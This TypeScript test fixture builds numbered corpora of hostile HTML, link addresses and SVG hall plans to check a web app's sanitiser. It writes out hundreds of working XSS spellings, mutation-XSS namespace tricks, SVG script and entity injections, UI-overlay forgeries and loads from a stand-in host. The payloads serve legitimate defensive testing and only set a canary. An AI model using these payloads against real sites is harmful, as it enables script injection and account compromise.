/**
 * A generated corpus of hostile content: HTML for every HTML field, addresses for every link field,
 * and hall plans. Every payload that would run something sets the page's canary `__pwned` (a number
 * per payload, so a report names the payload), and everything that would load something names a
 * host under `corpus.test` or a path with `__evil` on the app's own origin, so a recorded request
 * shows what leaked. Only `https://img.corpus.test/` names images that may load.
 */

/** Hosts the payloads name; `.test` never resolves, the tests answer them. */
const EVIL_HOST = 'evil.corpus.test';
export const IMAGE_HOST = 'img.corpus.test';
const OK_IMAGE = `https://${IMAGE_HOST}/ok.png`;

/**
 * The three corpora number their payloads in separate ranges: HTML from 1, link addresses from
 * 10,000, plans from 20,000. An id therefore names one payload across all of them, as long as the
 * HTML corpus stays below 10,000 entries; it now ends at 681.
 */
export interface Payload {
  /** Its number; the canary and error messages name it. */
  id: number;
  /**
   * A rough group for reports. The value `link` occurs in the HTML corpus as well as in the link
   * corpus, so the id range, not the kind, tells which corpus a payload belongs to.
   */
  kind: string;
  /**
   * The raw field value, with nothing escaped: an HTML fragment, a bare address or the text of a
   * whole SVG file, depending on the corpus.
   */
  text: string;
}

/** Script that reports payload `id` when it runs; no quotes, so it fits any attribute. */
function canary(id: number): string {
  return `(top.__pwned=top.__pwned||[]).push(${id})`;
}

/**
 * Encodes markup that has quotes and angle brackets of its own, so that it can sit inside a quoted
 * attribute without ending it. The `atob` payload relies on the same property, since the base64
 * alphabet has no quote characters.
 */
function base64(text: string): string {
  return Buffer.from(text, 'utf8').toString('base64');
}

/** Ways of writing an address that runs `code` or loads something foreign, as a browser reads them. */
function scriptAddresses(code: string, evil: string): string[] {
  return [
    `javascript:${code}`,
    `JaVaScRiPt:${code}`,
    ` \u0001javascript:${code}`,
    `java\tscript:${code}`,
    `java\nscript:${code}`,
    `java&#x09;script:${code}`,
    `&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${code}`,
    `&#x6A;avascript&colon;${code}`,
    `javascript&#58;${code}`,
    `\u00a0javascript:${code}`,
    `javascript://%0a${code}`,
    `vbscript:msgbox(1)`,
    `VBScript:${code}`,
    `data:text/html,<script>${code}</script>`,
    `data:text/html;base64,${base64(`<script>${code}</script>`)}`,
    `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="${code}"/>`,
    `data:application/javascript,${code}`,
    `livescript:${code}`,
    `file:///etc/passwd`,
    `filesystem:${evil}/x`,
    `intent://${EVIL_HOST}/#Intent;scheme=https;end`,
    `//${EVIL_HOST}/protocol-relative`,
    `\\\\${EVIL_HOST}\\backslashes`,
    `/\\${EVIL_HOST}/slash-backslash`,
  ];
}

/** Elements that carry an address, each with its attribute. */
const ADDRESS_HOLDERS: ((address: string) => string)[] = [
  (a) => `<a href="${a}">Verweis</a>`,
  (a) => `<a href='${a}' target="_top">Oben</a>`,
  (a) => `<map name="m"><area shape="rect" coords="0,0,50,50" href="${a}"></map><img usemap="#m" src="${OK_IMAGE}">`,
  (a) => `<img src="${a}">`,
  (a) => `<img src="${OK_IMAGE}" srcset="${a} 2x">`,
  (a) => `<iframe src="${a}"></iframe>`,
  (a) => `<object data="${a}"></object>`,
  (a) => `<embed src="${a}">`,
  (a) => `<form action="${a}"><button>Senden</button></form>`,
  (a) => `<button formaction="${a}">Los</button>`,
  (a) => `<input type="image" formaction="${a}" src="${OK_IMAGE}">`,
  (a) => `<video poster="${a}" src="${a}"></video>`,
  (a) => `<svg><a xlink:href="${a}"><text x="10" y="20">SVG-Verweis</text></a></svg>`,
  (a) => `<math href="${a}"><mi>x</mi></math>`,
  (a) => `<link rel="stylesheet" href="${a}">`,
  (a) => `<base href="${a}"><a href="relativ">Basis</a>`,
  (a) => `<meta http-equiv="refresh" content="0;url=${a}">`,
  (a) => `<table background="${a}"><tr><td>Zelle</td></tr></table>`,
  (a) => `<blockquote cite="${a}">Zitat</blockquote>`,
];

/**
 * Crossed with all eight event holders, so a new name here adds eight payloads. Not every pair can
 * fire (`onbegin` belongs to SVG animation), but the attribute must not survive either way:
 * `auditInPage` reports any name that starts with `on`. The mixed-case spellings count because the
 * HTML parser lower-cases attribute names, so `ONERROR` arrives as a working `onerror`.
 */
const EVENTS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onpointerover',
  'onanimationstart',
  'ontoggle',
  'onbegin',
  'onbeforetoggle',
  'onscroll',
  'ONERROR',
  'OnLoad',
];

/** Elements on which an event attribute fires without anyone touching the page (or at the first touch). */
const EVENT_HOLDERS: ((event: string, code: string) => string)[] = [
  (e, c) => `<img src="x" ${e}="${c}">`,
  (e, c) => `<img src=x ${e}=${c}>`,
  (e, c) => `<svg ${e}="${c}"><rect width="10" height="10"/></svg>`,
  (e, c) => `<details open ${e}="${c}"><summary>Mehr</summary>Inhalt</details>`,
  (e, c) => `<div tabindex="0" autofocus ${e}="${c}">Fokus</div>`,
  (e, c) => `<video src="x" autoplay muted ${e}="${c}"></video>`,
  (e, c) => `<body ${e}="${c}">Körper</body>`,
  (e, c) => `<a href="https://${EVIL_HOST}/" ${e}="${c}">Verweis</a>`,
];

/** Payloads written by hand: script in many spellings, namespace confusion, mutations, forgeries. */
function handWritten(evil: string, appOrigin: string): [kind: string, make: (code: string) => string][] {
  const img = (c: string) => `<img src=x onerror=${c}>`;
  return [
    ['script', (c) => `<script>${c}</script>`],
    ['script', (c) => `<SCRIPT>${c}</SCRIPT>`],
    ['script', (c) => `<ScRiPt>${c}</sCrIpT>`],
    ['script', (c) => `<script/x>${c}</script>`],
    ['script', (c) => `<script\n>${c}</script\n>`],
    ['script', (c) => `<script type="module">${c}</script>`],
    ['script', (c) => `<script src="data:text/javascript,${c}"></script>`],
    ['script', () => `<script src="https://${EVIL_HOST}/x.js"></script>`],
    ['script', () => `<script src="${evil}/x.js"></script>`],
    ['script', (c) => `<scr<script>ipt>${c}</scr</script>ipt>`],
    ['script', (c) => `<<script>script>${c}<</script>/script>`],
    ['script', (c) => `<script>${c}`],
    ['script', (c) => `<img src=x onerror=${c}`],
    ['script', (c) => `<svg><script>${c}</script></svg>`],
    ['script', (c) => `<svg><script href="data:,${c}"/></svg>`],
    ['script', () => `<svg><script xlink:href="https://${EVIL_HOST}/x.js"></script></svg>`],
    ['script', (c) => `<math><script>${c}</script></math>`],
    ['script', (c) => `<template><script>${c}</script>${img(c)}</template>`],
    ['script', (c) => `<noscript><p title="</noscript>${img(c)}">`],
    ['script', (c) => `<iframe srcdoc="<script>${c}</script>"></iframe>`],
    ['script', (c) => `<iframe srcdoc="&lt;img src=x onerror=${c}&gt;"></iframe>`],
    ['script', (c) => `<object data="data:text/html,<script>${c}</script>"></object>`],
    ['script', (c) => `<embed src="data:image/svg+xml;base64,${base64(`<svg xmlns="http://www.w3.org/2000/svg" onload="${c}"/>`)}">`],
    ['script', (c) => `<xmp><script>${c}</script></xmp>`],
    ['script', (c) => `<textarea></textarea><script>${c}</script>`],
    ['script', (c) => `<title></title><script>${c}</script>`],
    ['script', (c) => `<!--><script>${c}</script>-->`],
    ['script', (c) => `<!--<img src="-->${img(c)}//">`],
    ['script', (c) => `<![CDATA[><script>${c}</script>]]>`],
    ['script', (c) => `<?xml version="1.0"?><script>${c}</script>`],
    ['script', (c) => `<style>@import url("${evil}/import.css");</style><script>${c}</script>`],
    ['script', (c) => `<a href="javascript:${c}"><img src=x onerror=${c}></a>`],
    ['script', (c) => `<img src="x:x" onerror="eval(atob('${base64(c)}'))">`],
    ['script', () => `<img src=x onerror="&#x28;top.__pwned=[0]&#x29;">`],
    ['script', (c) => `<img/src=x/onerror=${c}>`],
    ['script', (c) => `<img src=x\tonerror=${c}>`],
    ['script', (c) => `<img src=x onerror\n=\n${c}>`],
    ['script', (c) => `<img """><script>${c}</script>">`],
    ['script', (c) => `<input autofocus onfocus=${c}>`],
    ['script', (c) => `<select autofocus onfocus=${c}><option>1</option></select>`],
    ['script', (c) => `<marquee onstart=${c}>Laufschrift</marquee>`],
    ['script', (c) => `<isindex type=image src=1 onerror=${c}>`],
    ['script', (c) => `<frameset onload=${c}>`],
    ['script', (c) => `<style onload=${c}></style>`],
    ['script', (c) => `<link rel="preload" as="image" href="https://${EVIL_HOST}/preload.png" onload=${c}>`],
    ['script', (c) => `<div style="animation-name:spin" onanimationstart=${c}>Dreh</div>`],
    ['script', (c) => `<svg><animate onbegin=${c} attributeName=x dur=1s></svg>`],
    ['script', (c) => `<svg><set attributeName="onmouseover" to="${c}"/></svg>`],
    ['script', (c) => `<svg><a><animate attributeName="href" values="javascript:${c}"/><text x="20" y="20">Animiert</text></a></svg>`],
    ['script', (c) => `<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${c}</handler></svg>`],
    ['script', (c) => `<svg><image href="https://${EVIL_HOST}/svg-image.png" onerror=${c}/></svg>`],
    [
      'script',
      (c) =>
        `<svg><use href="data:image/svg+xml;base64,${base64(`<svg id="x" xmlns="http://www.w3.org/2000/svg"><image href="x" onerror="${c}"/></svg>`)}#x"/></svg>`,
    ],
    ['script', (c) => `<svg><foreignObject><img src=x onerror=${c}></foreignObject></svg>`],
    // Namespace confusion: markup that parses differently once serialised and parsed again.
    ['namespace', (c) => `<svg></p><style><a id="</style><img src=1 onerror=${c}>">`],
    ['namespace', (c) => `<svg><style><img src=x onerror=${c}></style></svg>`],
    ['namespace', (c) => `<math><mtext><table><mglyph><style><img src=x onerror=${c}>`],
    ['namespace', (c) => `<math><mtext><h1><a><h6></a></h6><mglyph><svg><mtext><style><a title="</style><img src onerror=${c}>"></style></h1>`],
    ['namespace', (c) => `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${c}>`],
    ['namespace', (c) => `<math><annotation-xml encoding="text/html"><img src=x onerror=${c}></annotation-xml></math>`],
    ['namespace', (c) => `<math><annotation-xml encoding="text/html"><style><img src=x onerror=${c}></style></annotation-xml></math>`],
    ['namespace', (c) => `<svg><desc><img src=x onerror=${c}></desc></svg>`],
    ['namespace', (c) => `<svg><title><img src=x onerror=${c}></title></svg>`],
    [
      'namespace',
      (c) => `<math><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${c} src=1>"></path></textarea></mtext></svg></mglyph></mi></math>`,
    ],
    ['namespace', (c) => `<svg><p><style><img src=x onerror=${c}></style></p></svg>`],
    ['namespace', (c) => `<table><select><option><img src=x onerror=${c}></option></select></table>`],
    ['namespace', (c) => `<noembed><img title="</noembed><img src=x onerror=${c}>"></noembed>`],
    ['namespace', (c) => `<noframes><img title="</noframes><img src=x onerror=${c}>"></noframes>`],
    ['namespace', (c) => `<iframe><img title="</iframe><img src=x onerror=${c}>"></iframe>`],
    ['namespace', (c) => `<textarea><img title="</textarea><img src=x onerror=${c}>"></textarea>`],
    ['namespace', (c) => `<a title="</a><img src=x onerror=${c}>">Titel</a>`],
    ['namespace', (c) => `<div><template shadowrootmode="open"><img src=x onerror=${c}><slot></slot></template>Schatten</div>`],
    ['namespace', () => `<div><template shadowroot="open"><style>:host{position:fixed;inset:0;background:red}</style></template>Schatten</div>`],
    ['namespace', (c) => `<selectedcontent><img src=x onerror=${c}></selectedcontent>`],
    // Nested deeply, and markup split so that removing one piece joins the rest.
    ['nested', (c) => `${'<div>'.repeat(600)}${img(c)}${'</div>'.repeat(600)}`],
    ['nested', (c) => `${'<b><i>'.repeat(300)}<a href="javascript:${c}">Tief</a>`],
    ['nested', (c) => `<svg>${'<g>'.repeat(300)}<script>${c}</script></svg>`],
    ['nested', (c) => `<img src=x on<script></script>error=${c}>`],
    ['nested', (c) => `<<img src=x onerror=${c}>img src=x onerror=${c}>`],
    ['nested', (c) => `<a href="jav<script></script>ascript:${c}">Geteilt</a>`],
    ['nested', () => `<div id="a"><div id="a"><img name="getElementById" src="${OK_IMAGE}"><form id="body"><input name="innerHTML"></form></div></div>`],
    ['nested', (c) => `<p>${'&lt;script&gt;'.repeat(50)}${c}&lt;/script&gt;</p>`],
    // Content that tries to reach over the app or pass for parts of it.
    ['cover', () => `<div style="position:fixed;inset:0;z-index:2147483647;background:red">Alles rot</div>`],
    [
      'cover',
      () => `<div class="ion-page shell-top-bar" id="app" style="position:absolute;top:-500px;left:0;width:100vw;height:200vh;background:red">Überdeckt</div>`,
    ],
    ['cover', () => `<dialog open>Dialog über allem</dialog>`],
    ['cover', () => `<div popover="manual" id="p">Aufklapp</div><div popover>Aufklapp</div>`],
    ['cover', () => `<img src="${OK_IMAGE}" width="5000" height="5000" hspace="3000" vspace="3000" align="left">`],
    ['cover', () => `<table width="4000" height="4000" bgcolor="red"><tr><td>Breit</td></tr></table>`],
    ['cover', () => `<pre>${'X'.repeat(3000)}</pre><p>${'Langeswort'.repeat(300)}</p>`],
    ['cover', () => `<font size="100" color="red" face="Impact">RIESIG</font><h1>Überschrift</h1><big><big><big>Groß</big></big></big>`],
    ['cover', () => `<marquee behavior="alternate" width="4000">Laufschrift</marquee>`],
    ['cover', () => `<bdo dir="rtl">\u202eGespiegelt</bdo><div dir="rtl" align="right">Rechts</div>`],
    ['cover', () => `<svg width="4000" height="4000" style="position:fixed;top:0;left:0"><rect width="4000" height="4000" fill="red"/></svg>`],
    ['cover', () => `<ion-app><ion-tab-bar class="shell-tab-bar"><ion-tab-button>Falsch</ion-tab-button></ion-tab-bar></ion-app>`],
    ['cover', () => `<ion-modal is-open="true"><div>Modal</div></ion-modal><ion-toast is-open message="Gefälscht"></ion-toast>`],
    ['cover', () => `<div class="screen-host" data-shown="true" data-state="home"><h2 id="divider-exhibitor-A" class="shell-title">Falscher Titel</h2></div>`],
    ['cover', () => `<a id="hall-detail" name="hall-detail" href="#/halls">Halle</a><img id="divider-news-A" src="${OK_IMAGE}">`],
    ['cover', () => `<canvas width="5000" height="5000"></canvas><video width="5000" height="5000" controls></video>`],
    ['cover', () => `<div hidden="until-found">Versteckt</div><details name="x" open><summary>Auf</summary>Inhalt</details>`],
    ['cover', () => `<p inert contenteditable="true" spellcheck="false" draggable="true">Bearbeitbar</p>`],
    // Links that must open outside the app or not at all.
    ['link', () => `<a href="https://${EVIL_HOST}/blank" target="_self" rel="opener">Selbst</a><a href="http://${EVIL_HOST}/top" target="_top">Oben</a>`],
    ['link', () => `<a href="${appOrigin}/__evil/same-origin">Gleicher Ursprung</a><a href="${appOrigin}/#/news">App-Adresse</a>`],
    ['link', () => `<a href="https:${EVIL_HOST}/no-slashes">Ohne Striche</a><a href=" https://${EVIL_HOST}/space">Leerzeichen</a>`],
    ['link', () => `<a href="https://${EVIL_HOST}/ping" ping="https://${EVIL_HOST}/ping-report ${evil}/ping">Ping</a>`],
    ['link', () => `<a href="#/informations">In der App</a><a href="#top">Anker</a><a href="#">Leer</a>`],
    ['link', () => `<a href="mailto:a@b.example?body=x">Mail</a><a href="tel:+49401234">Telefon</a>`],
    ['link', () => `<a href="https://user:pass@${EVIL_HOST}/">Anmeldung</a><a href="https://${EVIL_HOST}/" download="x.exe">Laden</a>`],
    [
      'link',
      () => `<a href="blob:${appOrigin}/00000000-0000-0000-0000-000000000000">Blob</a><a href="about:blank">Leer</a><a href="chrome://settings">Chrome</a>`,
    ],
    [
      'link',
      () =>
        `<a href="http://google:ha.ckers.org">Kein Port</a><a href="https://[::1/">Halbe Adresse</a><a href="https://exa mple.test/">Leerzeichen im Namen</a>`,
    ],
    ['link', () => `<a href="ftp://${EVIL_HOST}/">FTP</a><a href="ws://${EVIL_HOST}/">WS</a><a href="view-source:https://${EVIL_HOST}/">Quelle</a>`],
    // Images: https may load, nothing else from outside.
    ['image', () => `<img src="${OK_IMAGE}" alt="erlaubt" loading="lazy" referrerpolicy="unsafe-url" crossorigin="use-credentials">`],
    ['image', () => `<img src="http://${EVIL_HOST}/http.png"><img src="//${EVIL_HOST}/relative-host.png"><img src="\\\\${EVIL_HOST}\\back.png">`],
    [
      'image',
      () =>
        `<video src="https://${EVIL_HOST}/v.mp4" poster="https://${EVIL_HOST}/p.png">Film</video><audio src="https://${EVIL_HOST}/a.mp3" autoplay>Ton</audio>`,
    ],
    ['image', () => `<video><source src="https://${EVIL_HOST}/s.webm"><track kind="captions" src="https://${EVIL_HOST}/t.vtt">Quellen</video>`],
    ['image', () => `<picture><source srcset="https://${EVIL_HOST}/source.png"><img src="${OK_IMAGE}"></picture>`],
    ['image', () => `<img src="${OK_IMAGE}" srcset="https://${EVIL_HOST}/srcset.png 1x, https://${EVIL_HOST}/srcset2.png 2x" sizes="100vw">`],
    [
      'image',
      () =>
        `<img src="${evil}/relative.png"><video src="${evil}/video.mp4" poster="${evil}/poster.png"></video><audio src="${evil}/audio.mp3" autoplay></audio>`,
    ],
    ['image', () => `<input type="image" src="https://${EVIL_HOST}/input.png"><track src="${evil}/track.vtt">`],
    ['image', () => `<div background="https://${EVIL_HOST}/bg.png"><body background="https://${EVIL_HOST}/body.png"></body></div>`],
    ['image', () => `<svg><image href="https://${EVIL_HOST}/svg.png"/><feImage href="https://${EVIL_HOST}/fe.png"/></svg>`],
    ['image', () => `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg'><image href='https://${EVIL_HOST}/nested.png'/></svg>">`],
    // Harmless markup next to it all: it must stay (the sanitiser may not simply drop everything).
    ['benign', () => `<p>Willkommen <b>auf</b> der <i>Messe</i></p><ul><li>Halle 1</li></ul><a href="https://www.example.org/">Weiter</a>`],
  ];
}

/** The HTML corpus; `appOrigin` and `evil` (a path on the app's own origin) let payloads aim at the app itself. */
export function htmlCorpus(appOrigin: string): Payload[] {
  // `appOrigin` must come without a trailing slash, or the path would start with `//__evil`; the
  // `baseURL` of the test environment ends in one and does not fit here. Being on the app's own
  // origin, these addresses pass the source check in `auditInPage`, so a load from here shows up
  // as a request and not as an audit problem.
  const evil = `${appOrigin}/__evil`;
  // Grows in id order, and its length is the counter for the next id. Nothing may be removed or
  // reordered while it is being filled, or ids would repeat.
  const payloads: Payload[] = [];
  // Calls `make` at once, so the closures passed in the loops below can use the loop variables
  // without keeping them for later. `make` is offered the id as a second argument too, though the
  // makers here take just the code.
  const add = (kind: string, make: (code: string, id: number) => string): void => {
    // Taken before the push, so the first payload gets 1 and payload `id` sits at index `id - 1`.
    const id = payloads.length + 1;
    // The same id goes into the record and into the canary; if the two differed, a script that ran
    // would be blamed on another payload.
    payloads.push({ id, kind, text: make(canary(id), id) });
  };
  // The handwritten entries must come first to hold ids 1 to 121; the generated blocks below
  // continue from there.
  for (const [kind, make] of handWritten(evil, appOrigin)) add(kind, make);
  // 19 holders times 24 addresses give 456 payloads, ids 122 to 577, grouped by holder: the first
  // holder takes 122 to 145 and the second starts at 146.
  for (const holder of ADDRESS_HOLDERS) {
    // The outer call with an empty code serves just to count the spellings. The list is built
    // again inside the closure because each address must contain the canary of its own payload: id
    // 122 is the first holder around `javascript:` followed by the code that pushes 122.
    for (const index of scriptAddresses('', evil).keys()) add('address', (code) => holder(scriptAddresses(code, evil)[index]));
  }
  // 8 holders times 13 event names give 104 payloads, ids 578 to 681.
  for (const holder of EVENT_HOLDERS) {
    // The event name varies fastest: 578 is the quoted image with `onerror`, 579 the same image
    // with `onload`, and the second holder begins at 591. The unquoted holder works because the
    // canary has no blanks.
    for (const event of EVENTS) add('event', (code) => holder(event, code));
  }
  // Includes the harmless entry, id 121, in the same array as the rest, so a caller that expects
  // payloads to be stripped has to treat the kind `benign` differently.
  return payloads;
}

/** Addresses for the link fields (`website`, `weblinkActive`, `email`, news `url`, section `url`). */
export function linkCorpus(appOrigin: string): Payload[] {
  // Used as in `htmlCorpus`, and with the same condition on `appOrigin`: no trailing slash.
  const evil = `${appOrigin}/__evil`;
  // These are bare field values and not markup, so entity spellings such as `javascript&#58;` go
  // in literally, without an HTML parser having decoded them. The script here assigns the fixed
  // value `[1]`: a hit proves that some address ran, but the number is not the payload's id, and
  // it overwrites whatever the canary held before. Ordinary web, mail and phone values stand among
  // the others, so refusing the whole list would not be a correct result. The very long address
  // tests length alone.
  const texts = [
    ...scriptAddresses('top.__pwned=[1]', evil),
    `  javascript:top.__pwned=[1]  `,
    `\u0000javascript:top.__pwned=[1]`,
    `JAVASCRIPT:top.__pwned=[1]`,
    `javascript:/*https://www.example.org*/top.__pwned=[1]`,
    `about:blank`,
    `http://google:ha.ckers.org`,
    `https://[::1/`,
    `blob:${appOrigin}/00000000-0000-0000-0000-000000000000`,
    `chrome://settings`,
    `ftp://${EVIL_HOST}/`,
    `ws://${EVIL_HOST}/`,
    `view-source:https://${EVIL_HOST}/`,
    `${appOrigin}/__evil/same-origin`,
    `#/informations`,
    `relative/path`,
    `https://user:pass@${EVIL_HOST}/`,
    `https://${EVIL_HOST}/${'x'.repeat(5000)}`,
    `mailto:a@b.example?cc=c@${EVIL_HOST}&body=<script>`,
    `tel:+49 40 1234`,
    `a@b.example`,
    `"><img src=x onerror=top.__pwned=[1]>@example.org`,
    `javascript:top.__pwned=[1]//@example.org`,
    `info@example.org?subject=x`,
    `https://www.example.org/`,
    `http://www.example.org/weiter`,
  ];
  // The 24 shared spellings take ids 10,000 to 10,023 and the 25 written here follow up to 10,048.
  // Ids come from the position, so new texts belong at the end if known numbers are to stay valid.
  return texts.map((text, index) => ({ id: 10_000 + index, kind: 'link', text }));
}

/** Hall plans: each one a hostile variant of a small plan whose stand `Raum1` must still work. */
export function planCorpus(appOrigin: string): Payload[] {
  const evil = `${appOrigin}/__evil`;
  const stand = (extra = '', rectExtra = '') =>
    `<g id="Raum1"${extra}><rect class="st5" x="20" y="20" width="150" height="100"${rectExtra}/><text x="30" y="50" font-size="16">H-1</text></g>`;
  const plan = (body: string, rootExtra = '', prolog = '<?xml version="1.0" encoding="utf-8"?>') =>
    `${prolog}\n<svg version="1.1" xmlns="http://www.w3.org/2000/svg" xmlns:xlink="http://www.w3.org/1999/xlink" viewBox="0 0 400 300"${rootExtra}>${body}</svg>`;
  const makers: ((code: string) => string)[] = [
    (c) => plan(`<script>${c}</script>${stand()}`),
    (c) => plan(`<script type="application/ecmascript"><![CDATA[${c}]]></script>${stand()}`),
    (c) => plan(`<script xlink:href="data:,${c}"/>${stand()}`),
    (c) => plan(stand(` onclick="${c}"`, ` onmouseover="${c}" onload="${c}"`), ` onload="${c}"`),
    (c) => plan(`${stand()}<rect x="0" y="0" width="10" height="10" ONLOAD="${c}"/>`),
    (c) => plan(`<a href="javascript:${c}"><text id="link" x="200" y="280">Verweis</text></a>${stand()}`),
    (c) => plan(`<a xlink:href="javascript:${c}"><rect x="200" y="200" width="50" height="50"/></a>${stand()}`),
    (c) => plan(`${stand()}<animate xlink:href="#Raum1" attributeName="onclick" to="${c}"/><set attributeName="href" to="javascript:${c}"/>`),
    (c) => plan(`${stand()}<animate attributeName="x" dur="1s" onbegin="${c}" onend="${c}"/>`),
    (c) =>
      plan(
        `${stand()}<foreignObject x="0" y="200" width="100" height="60"><iframe src="javascript:${c}"></iframe><img src="x" onerror="${c}"/><body xmlns="http://www.w3.org/1999/xhtml"><script>${c}</script></body></foreignObject>`,
      ),
    () => plan(`${stand()}<image href="https://${EVIL_HOST}/plan.png" x="300" y="200" width="10" height="10"/><image xlink:href="${evil}/plan2.png"/>`),
    () => plan(`${stand()}<use href="https://${EVIL_HOST}/use.svg#x"/><use xlink:href="${evil}/use2.svg#x"/>`),
    () =>
      plan(
        `${stand()}<filter id="f"><feImage href="https://${EVIL_HOST}/fe.png"/></filter><rect filter="url(https://${EVIL_HOST}/filter.svg#f)" fill="url(${evil}/fill.svg#p)" width="5" height="5"/>`,
      ),
    () =>
      plan(
        `<style>@import url("${evil}/import.css");@import "https://${EVIL_HOST}/import2.css";@font-face{font-family:F;src:url(https://${EVIL_HOST}/font.woff)}.st5{fill:url(https://${EVIL_HOST}/p.svg#p);background:image-set("https://${EVIL_HOST}/set.png" 1x)}text{font-family:F}</style>${stand()}`,
      ),
    () =>
      plan(
        `<style>:host{position:fixed!important;inset:0;z-index:99999;background:red}body,ion-app,.shell-top-bar,.shell-tab-bar{display:none!important}svg{position:fixed!important;top:0;left:0;width:100vw;height:100vh;z-index:99999}</style>${stand()}`,
      ),
    () =>
      plan(
        `<style>.st5{fill:u\\72l(https://${EVIL_HOST}/escaped.png)}.st5{fill:url(&quot;https://${EVIL_HOST}/entity.png&quot;)}</style>${stand('', ` style="fill:url(https://${EVIL_HOST}/inline.png);position:fixed"`)}`,
      ),
    (c) => plan(`${stand()}`, '', `<?xml version="1.0"?><!DOCTYPE svg [<!ENTITY x "&#60;script&#62;${c}&#60;/script&#62;">]>`).replace('</svg>', '&x;</svg>'),
    (c) => plan(`${stand()}<![CDATA[<script>${c}</script>]]><!-- <script>${c}</script> -->`),
    (c) =>
      plan(
        `${stand()}<html:script xmlns:html="http://www.w3.org/1999/xhtml">${c}</html:script><html:img xmlns:html="http://www.w3.org/1999/xhtml" src="x" onerror="${c}"/>`,
      ),
    (c) => plan(`${stand()}<svg><script>${c}</script><svg onload="${c}"/></svg>`),
    (c) => plan(`${stand()}<handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">${c}</handler><listener event="click" handler="#h"/>`),
    (c) => `<svg onload="${c}"><foreignObject><img src=x onerror=${c}></foreignObject>${stand()}`,
    (c) => `<img src=x onerror=${c}><svg viewBox="0 0 400 300">${stand()}</svg>`,
    (c) =>
      plan(
        `<g id="Raum1"><rect x="20" y="20" width="150" height="100"/><text x="30" y="50">H-1<tspan onclick="${c}">x</tspan></text></g><g class="svg-pan-zoom-control" id="ctrl" onclick="${c}"><rect x="300" y="0" width="20" height="20"/></g>`,
      ),
  ];
  return makers.map((make, index) => ({ id: 20_000 + index, kind: 'plan', text: make(canary(20_000 + index)) }));
}
